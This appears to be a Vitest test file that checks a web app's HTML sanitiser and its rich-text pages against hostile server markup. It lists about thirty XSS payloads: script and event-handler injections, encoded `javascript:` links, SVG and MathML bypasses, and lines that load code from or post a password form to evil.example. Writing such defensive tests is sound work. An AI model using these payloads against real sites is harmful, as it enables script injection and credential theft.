// @vitest-environment-options {"settings":{"disableJavaScriptFileLoading":true,"navigation":{"disableMainFrameNavigation":true,"disableChildFrameNavigation":true,"disableChildPageNavigation":true,"disableFallbackToSetURL":true}}}
// (The options keep happy-dom from fetching or navigating for the sanitiser's inert document, which a browser never does.)
// Hostile server HTML through the one sanitiser and every page that draws
// rich text: nothing that runs, restyles, navigates or takes input survives;
// the harmless text stays.

import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { quietPage, startApp } from '../harness';
import { pageStack } from '@/platform';
import { sanitizeRichText } from '@/utils/richText';

const kept = '安全文字';

/**
 * Hostile markup, each with the harmless text that must stay. Text right after
 * a dropped SVG or MathML element is lost only by happy-dom's parser, so here
 * the text comes first.
 */
const hostile: string[] = [
  `<script>window.ran=1</script>${kept}`,
  `<SCRIPT SRC=https://evil.example/x.js></SCRIPT>${kept}`,
  `<img src=x onerror="window.ran=1">${kept}`,
  `<p onclick="window.ran=1" onmouseover="window.ran=1">${kept}</p>`,
  `<body onload="window.ran=1">${kept}</body>`,
  `<a href="javascript:window.ran=1">${kept}</a>`,
  `<a href="JaVaScRiPt:window.ran=1">${kept}</a>`,
  `<a href="java&#x09;script:window.ran=1">${kept}</a>`,
  `<a href="&#106;avascript:window.ran=1">${kept}</a>`,
  `<a href=" javascript:window.ran=1">${kept}</a>`,
  `<a href="data:text/html,<script>window.ran=1</script>">${kept}</a>`,
  `<a href="vbscript:msgbox(1)">${kept}</a>`,
  `<a href="//evil.example/">${kept}</a>`,
  `<img src="data:image/svg+xml,<svg onload=window.ran=1>">${kept}`,
  `${kept}<svg><script>window.ran=1</script><a xlink:href="javascript:window.ran=1"><text>x</text></a></svg>`,
  `${kept}<svg><animate onbegin="window.ran=1" attributeName="x"/></svg>`,
  `${kept}<math><mtext><table><mglyph><style><img src=x onerror="window.ran=1"></style></mglyph></table></mtext></math>`,
  `${kept}<math href="javascript:window.ran=1">x</math>`,
  `<p style="background:url(javascript:window.ran=1)">${kept}</p>`,
  `<div style="position:fixed;inset:0;background:url(https://evil.example/t.png)">${kept}</div>`,
  `<style>@import url(https://evil.example/x.css); *{display:none}</style>${kept}`,
  `<form action="https://evil.example/steal"><input name="pwd" type="password"><button>${kept}</button></form>`,
  `<iframe src="about:blank" onload="window.ran=1"></iframe>${kept}`,
  `<iframe srcdoc="<script>window.ran=1</script>"></iframe>${kept}`,
  `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">${kept}`,
  `<base href="https://evil.example/"><link rel="stylesheet" href="data:text/css,*{display:none}"><meta http-equiv="refresh" content="0;url=https://evil.example/">${kept}`,
  `<img src="x" alt="${kept}" onload="window.ran=1"><p>${kept}</p>`,
  `<p>${kept}<img src=x onerror=window.ran=1 </p>`,
  `<<script>script>window.ran=1<</script>/script>${kept}`,
  `<!--<img src=x onerror=window.ran=1>-->${kept}`,
  `${kept}<noscript><p title="</noscript><img src=x onerror=window.ran=1>">x</p></noscript>`,
  `<template><img src=x onerror="window.ran=1"></template>${kept}`,
  `<details open ontoggle="window.ran=1">${kept}</details>`,
  `<a href="https://shop.example/" target="_self" ping="https://evil.example/">${kept}</a>`,
];

const banned = 'script,iframe,object,embed,form,input,button,textarea,select,style,link,meta,base,svg,math,template,noscript,frame,frameset,details';

/** What a drawn piece of rich text must not hold. */
function faults(root: Element): string[] {
  const found: string[] = [];
  for (const el of root.querySelectorAll(banned)) found.push(`<${el.tagName.toLowerCase()}>`);
  for (const el of root.querySelectorAll('*')) {
    for (const a of el.attributes) {
      const name = a.name.toLowerCase();
      if (name.startsWith('on') || name === 'style' || name === 'srcdoc' || name === 'ping' || name === 'action' || name === 'formaction') found.push(`${name}=`);
      if ((name === 'href' || name === 'src') && !/^(https?:\/\/|\/(?!\/)|[^:]*$)/i.test(a.value.trim())) found.push(`${name}=${a.value}`);
      if (name === 'target' && a.value !== '_blank') found.push(`target=${a.value}`);
    }
  }
  return found;
}

function drawn(html: string): Element {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

beforeEach(() => {
  delete (window as { ran?: unknown }).ran;
  // happy-dom tries to load the iframes and style sheets of the sanitiser's
  // inert document (a browser does not) and reports the refusal on the console.
  vi.spyOn(console, 'error').mockImplementation(() => {});
});
afterEach(() => vi.restoreAllMocks());

describe('hostile HTML through the sanitiser', () => {
  it.each(hostile)('%s', (html) => {
    const out = sanitizeRichText(html);
    const box = drawn(out);
    expect(faults(box)).toEqual([]);
    expect(box.textContent).toContain(kept);
    // Sanitised once is sanitised for good.
    expect(sanitizeRichText(out)).toBe(out);
  });
});

/** Pages that draw rich text: route, the request it loads from, an answer carrying the HTML, the drawn element. */
const pages: [route: string, method: 'GET' | 'POST', path: string, answer: (html: string) => unknown, selector: string][] = [
  ['/pages/news/details?id=1', 'POST', '/mallapi/news/detail', (html) => ({ status: 1, data: { info: { id: 1, title: '新闻', content: html } } }), '.article-content'],
  ['/pages/architecture/goods/index?id=1', 'GET', '/client/goods/info/1', (html) => ({ status: 1, data: { goods_id: 1, name: '商品', shop_an: html } }), '.notice .rich'],
  ['/pages/second/goods/index?id=1', 'GET', '/client/goods/info/1', (html) => ({ status: 1, data: { goods_id: 1, name: '商品', shop_an: html } }), '.notice .rich'],
  ['/pages/business/goods/index?id=1', 'GET', '/client/goods/info/1', (html) => ({ status: 1, data: { goods_id: 1, name: '商品', shop_an: html } }), '.notice .rich'],
  ['/pages/shop/item/item?id=1', 'POST', '/comapi/shop/info', (html) => ({ status: 1, data: { info: { id: 1, name: '店', content: html }, goods_list: [] } }), '.content'],
  ['/pages/shop/item/item_user?id=1', 'POST', '/comapi/shop/info', (html) => ({ status: 1, data: { info: { id: 1, name: '店', content: html }, goods_list: [] } }), '.content'],
  ['/pages/service/del?id=1', 'GET', '/client/rengong/1', (html) => ({ status: 1, data: { id: 1, title: '水电维修', shop_an: html } }), '.notice .rich'],
  [
    '/pages/rengongOrder/del?ordernum=N1',
    'GET',
    '/client/rengong_order/info/N1',
    (html) => ({ status: 1, data: { ordernum: 'N1', is_rebut: { status: 2, total: 1, remark: html, pay: { status: 1, price_type: '定金' } } } }),
    '.remark',
  ],
];

describe('hostile HTML on the pages that draw rich text', () => {
  it.each(pages)('%s', async (route, method, path, answer, selector) => {
    const app = await startApp({ first: quietPage, storage: { token: 'tok-1' } });
    for (const html of hostile) {
      app.fake.answer(method, path, answer(html));
      await pageStack.relaunch(quietPage);
      await app.flush();
      const history = app.fake.history.length;
      await app.open(route);
      const box = app.top().querySelector(selector);
      expect(box, `${route} draws ${selector}`).not.toBeNull();
      expect(faults(box!)).toEqual([]);
      expect(box!.textContent).toContain(kept);
      expect((window as { ran?: unknown }).ran).toBeUndefined();
      // Nothing navigated: the stack holds the quiet page and this one, the browser opened nothing.
      expect(app.routes()).toEqual([quietPage, route.replace(/\?.*$/, '')]);
      expect(app.fake.history.slice(history).every((h) => h.op === 'push')).toBe(true);
      expect(app.fake.openedUrls).toEqual([]);
    }
  });
});
